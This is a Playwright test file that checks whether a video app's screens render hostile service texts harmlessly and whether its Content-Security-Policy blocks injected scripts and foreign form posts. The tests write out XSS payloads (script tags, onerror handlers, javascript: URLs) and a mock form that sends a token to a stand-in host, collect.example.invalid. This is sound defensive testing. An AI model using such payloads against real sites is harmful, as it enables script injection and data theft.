// The hostile catalogue: every service text carries markup, script, attribute breakers, javascript: addresses,
// huge texts, unbroken words, right-to-left and combining characters. On every screen nothing of it may run, no
// address it holds may become a link or a picture source, and nothing may spill out of its box.

import { mkdirSync } from 'node:fs';
import type { Locator, Page, TestInfo } from '@playwright/test';
import { test, expect } from './support/fixtures.ts';
import {
  drawer,
  expectHomeTiles,
  expectPlaying,
  fakeFacebookSdk,
  launchHome,
  openDrawer,
  pathname,
  settled,
  strayTexts,
} from './support/app.ts';

/**
 * Created on demand at the end of `expectHarmless`; both it and the file names come from there.
 */
const shots = '/tmp/shots/hostile';

/**
 * Filled by the listeners of `watch` for the whole life of the page and never cleared. An entry
 * made on one screen therefore fails the next `expectHarmless` call, whatever screen that call is
 * about.
 */
interface Watch {
  dialogs: string[];
  /** requests for the "x" of `<img src=x>`, which only markup read as HTML would make */
  strayRequests: string[];
}

/**
 * Call it before the first navigation: the listeners only see what happens after they are
 * attached. The returned object is live, so the caller keeps passing the same one to
 * `expectHarmless`.
 */
function watch(page: Page): Watch {
  const w: Watch = { dialogs: [], strayRequests: [] };
  // Once a dialog listener exists, Playwright leaves answering to it, and an open dialog blocks
  // the page. Recording the message and then dismissing lets the test run on and fail at the
  // assertion instead of hanging.
  page.on('dialog', (dialog) => {
    w.dialogs.push(dialog.message());
    void dialog.dismiss();
  });
  page.on('request', (request) => {
    // A relative `x` resolves against the current path, so on /detail/27/1 it would be requested
    // as /detail/27/x; testing the end of the path covers every screen.
    if (new URL(request.url()).pathname.endsWith('/x')) w.strayRequests.push(request.url());
  });
  return w;
}

/** Everything that must hold on every screen of the hostile catalogue. */
async function expectHarmless(page: Page, w: Watch, scope: Locator, name: string, testInfo: TestInfo): Promise<void> {
  // Give pictures and anything that might have been injected a moment to load and run.
  await page.waitForTimeout(300);
  expect(await page.evaluate(() => (window as { __pwned?: unknown }).__pwned), 'window.__pwned').toBeUndefined();
  expect(w.dialogs, 'dialogs').toEqual([]);
  expect(w.strayRequests, 'requests made by markup').toEqual([]);
  // Scans the whole document, not just `scope`. `getAttribute` gives the text as written, and the
  // pattern accepts leading white space and any letter case, as in " JavaScript:".
  const scripted = await page.evaluate(() => {
    const attributes = ['src', 'href', 'srcset', 'poster', 'action', 'formaction', 'data', 'xlink:href'];
    return [...document.querySelectorAll('*')].flatMap((el) =>
      attributes.map((a) => el.getAttribute(a) ?? '').filter((v) => /^\s*javascript:/i.test(v)).map((v) => `${el.tagName} ${v}`),
    );
  });
  expect(scripted, 'javascript: addresses').toEqual([]);
  // No script, image or event handler built from a service text.
  expect(await scope.locator('script, [onerror], [onload], [onmouseover]').count(), `markup on ${name}`).toBe(0);

  // `scrollWidth` of the root is never below the window's width, so this bound holds only in a
  // window at most 360 pixels wide.
  expect(await page.evaluate(() => document.documentElement.scrollWidth), `page width on ${name}`).toBeLessThanOrEqual(360);
  // Both widths are rounded to whole pixels, hence the tolerance of one: in a 360 pixel scroller
  // 361 passes and 362 is reported. Scrollers with no width, such as those not displayed, are
  // skipped, and a scope without scrollers gives an empty list.
  const wide = await scope.locator('.page-scroller').evaluateAll(async (contents) => {
    const out: string[] = [];
    for (const content of contents as HTMLElement[]) {
      const el = content;
      if (el.clientWidth > 0 && el.scrollWidth > el.clientWidth + 1) out.push(`${content.className}: ${el.scrollWidth} > ${el.clientWidth}`);
    }
    return out;
  });
  expect(wide, `content wider than its scroller on ${name}`).toEqual([]);
  expect(await scope.evaluate(strayTexts), `texts outside their box on ${name}`).toEqual([]);

  // Reached only when every check above has passed, so a failing screen leaves no picture here.
  // `recursive` also makes an existing directory no error, which repeated calls rely on.
  mkdirSync(shots, { recursive: true });
  await page.screenshot({ path: `${shots}/${name}-${testInfo.project.name}.png` });
}

test.describe('hostile catalogue', () => {
  test('home, drawer, listing, search, detail and the signed-in drawer show it as text in their boxes', async ({ page, gotoApp, service }, testInfo) => {
    // The walk calls `expectHarmless` seven times, each with its fixed pause of 300 ms, on top of
    // all the navigation between screens.
    test.setTimeout(60_000);
    const w = watch(page);
    await service.config({ hostile: true });
    await fakeFacebookSdk(page);

    const home = await launchHome(page, gotoApp);
    // The hostile texts are really there, shown as text.
    await expect(home).toContainText('<script>window.__pwned=1</script>');
    await expect(home.locator('.carousel')).toBeVisible();
    await expectHarmless(page, w, home, 'home', testInfo);

    let menu = await openDrawer(home);
    for (const heading of ['gratis', 'selu', 'language']) await menu.locator(`[data-entry="heading-${heading}"]`).click();
    // The 16 rows are there only when all three sections are open together, so the check that
    // follows measures the drawer at its fullest.
    await expect(menu.locator('.drawer-row-sub')).toHaveCount(8 + 6 + 2);
    // The comparison is case-sensitive and reads the DOM's text, which CSS capitals do not change:
    // the capitals are in the text itself.
    await expect(menu.locator('[data-entry="category-0"]')).toContainText('<SCRIPT>');
    await expectHarmless(page, w, menu, 'drawer', testInfo);

    await menu.locator('[data-entry="category-0"]').click();
    const listing = await settled(page, 'category');
    await expect(listing.locator('.tile').first()).toBeVisible();
    await expectHarmless(page, w, listing, 'listing', testInfo);

    // The drawer's home entry, then the search over the new home screen.
    menu = await openDrawer(listing);
    await menu.locator('[data-entry="home"]').click();
    const again = await expectHomeTiles(page);
    await again.getByRole('button', { name: 'Search' }).click();
    const search = await settled(page, 'search');
    await search.getByRole('searchbox', { name: 'Search titles' }).first().pressSequentially('a');
    await expect(search.locator('.search-row').first()).toBeVisible();
    await expectHarmless(page, w, search, 'search', testInfo);

    const row = search.locator('.search-row').first();
    await row.click();
    await expect.poll(pathname(page)).toMatch(/^\/detail\/\d+\/1$/);
    const detail = await settled(page, 'detail');
    await expect(detail.locator('.detail-description')).toContainText('<script>window.__pwned=1</script>');
    // Unfolds the content section so that the layout checks below measure it open.
    await detail.getByRole('button', { name: /Content:/ }).click();
    await expect(detail.locator('.detail-content-header')).toHaveAttribute('aria-expanded', 'true');
    await expect(detail.locator('.detail-related .tile').first()).toBeVisible();
    await expectPlaying(page, 'detail');
    await expectHarmless(page, w, detail, 'detail', testInfo);
    // A second pass under its own name: scrolling brings the related tiles into the window for the
    // screenshot, and the first picture is not overwritten.
    await detail.locator('.detail-related').scrollIntoViewIfNeeded();
    await expectHarmless(page, w, detail, 'detail-related', testInfo);

    // Back returns to the search the title came from, and Back again to home.
    await page.goBack();
    // Waits for the first step back to finish before the next one, so that the two history moves
    // cannot run into each other.
    await settled(page, 'search');
    await page.goBack();
    menu = await openDrawer(await settled(page, 'home'));
    await menu.getByRole('button', { name: 'Login facebook' }).click();
    const profile = drawer(page).getByTestId('drawer-profile');
    // Also makes sure the profile has been rendered: the picture count of zero below would
    // otherwise pass at once on a drawer still without one.
    await expect(profile).toContainText('<script>window.__pwned=1</script>Test Viewer');
    // The profile picture's address is a javascript: one: no picture is shown for it.
    await expect(profile.locator('img')).toHaveCount(0);
    await expectHarmless(page, w, drawer(page), 'drawer-signed-in', testInfo);
  });

  test('the clip list and a clip player show it as text in their boxes', async ({ page, gotoApp, service }, testInfo) => {
    const w = watch(page);
    // With `checkIp` false the start address leads to /clip instead of home, which is the way into
    // the clip screens here.
    await service.config({ hostile: true, checkIp: false });
    await gotoApp('/');
    await expect.poll(pathname(page), { timeout: 10_000 }).toBe('/clip');
    const list = await settled(page, 'clip');
    await expect(list.locator('.clip-tile')).toHaveCount(6);
    await expect(list).toContainText('window.__pwned=1');
    await expectHarmless(page, w, list, 'clip-list', testInfo);

    await list.locator('.clip-tile').nth(1).click();
    const play = await settled(page, 'play');
    await expectPlaying(page, 'play');
    await expectHarmless(page, w, play, 'clip-player', testInfo);
  });

  test('the built app refuses inline and foreign scripts even if markup got in', async ({ page, gotoApp }) => {
    await gotoApp('/');
    const policy = (await page.locator('meta[http-equiv="Content-Security-Policy"]').getAttribute('content')) ?? '';
    const directive = (name: string) => policy.split(';').map((d) => d.trim().split(/\s+/)).find(([n]) => n === name)?.slice(1) ?? [];
    expect(directive('script-src')).toContain("'self'");
    // The one inline script allowed is the page's own first request, by the hash of its text.
    const ownScript = await page.evaluate(async () => {
      const text = [...document.scripts].filter((s) => !s.src).map((s) => s.textContent ?? '');
      // With any other number of inline scripts this message takes the hash's place in the allowed
      // list, so a hash in the policy fails to match and the failure shows the count.
      if (text.length !== 1) return `${text.length} inline scripts`;
      const digest = await crypto.subtle.digest('SHA-256', new TextEncoder().encode(text[0]));
      return `'sha256-${btoa(String.fromCharCode(...new Uint8Array(digest)))}'`;
    });
    // Checks that nothing beyond these four is listed, so a source such as 'unsafe-inline' fails;
    // it does not require all four to be present.
    for (const source of directive('script-src')) expect(["'self'", ownScript, 'https://connect.facebook.net', 'https://www.gstatic.com']).toContain(source);
    expect(directive('object-src')).toEqual(["'none'"]);

    // Markup put into the page by hand, as a rendering fault would: neither its handler nor its script runs.
    const violations = await page.evaluate(async () => {
      const seen: string[] = [];
      document.addEventListener('securitypolicyviolation', (e) => seen.push(e.violatedDirective));
      document.body.insertAdjacentHTML('beforeend', '<img src="/missing.png" onerror="window.__pwned=1">');
      // Scripts inserted through `insertAdjacentHTML` never run, policy or not. One built with
      // `createElement` would run when appended, so only the policy can stop it.
      const script = document.createElement('script');
      script.textContent = 'window.__pwned=2';
      document.body.append(script);
      const foreign = document.createElement('script');
      foreign.src = 'https://scripts.example.invalid/x.js';
      document.body.append(foreign);
      // Violation events arrive asynchronously, and the image has to fail loading before its
      // handler would be called.
      await new Promise((r) => setTimeout(r, 500));
      return seen;
    });
    expect(await page.evaluate(() => (window as { __pwned?: unknown }).__pwned)).toBeUndefined();
    // One each for the handler, the inline script and the foreign script; others raised meanwhile
    // do not matter.
    expect(violations.length).toBeGreaterThanOrEqual(3);
  });

  test('a form that got in cannot send the page anywhere but its own origin', async ({ page, gotoApp }) => {
    await gotoApp('/');
    const policy = (await page.locator('meta[http-equiv="Content-Security-Policy"]').getAttribute('content')) ?? '';
    // `form-action` does not fall back to `default-src`, so it has to be named in the policy
    // itself.
    expect(policy.split(';').map((d) => d.trim())).toContain("form-action 'self'");
    const foreign: string[] = [];
    page.on('request', (request) => {
      if (!request.url().startsWith(new URL(page.url()).origin)) foreign.push(request.url());
    });
    const violations = await page.evaluate(async () => {
      const seen: string[] = [];
      document.addEventListener('securitypolicyviolation', (e) => seen.push(`${e.violatedDirective} ${e.blockedURI}`));
      document.body.insertAdjacentHTML('beforeend', '<form id="stolen" method="post" action="https://collect.example.invalid/take"><input name="token" value="x"></form>');
      // Calling `submit()` fires no submit event, so no listener in the page can cancel it: what
      // stops the post is the policy.
      (document.getElementById('stolen') as HTMLFormElement).submit();
      await new Promise((r) => setTimeout(r, 500));
      return seen;
    });
    expect(violations).toEqual([expect.stringMatching(/^form-action https:\/\/collect\.example\.invalid/)]);
    // Other origins may be asked for the app's own resources, so only requests to the form's
    // target count.
    expect(foreign.filter((url) => url.includes('collect.example.invalid'))).toEqual([]);
    expect(new URL(page.url()).hostname).not.toBe('collect.example.invalid');
  });
});
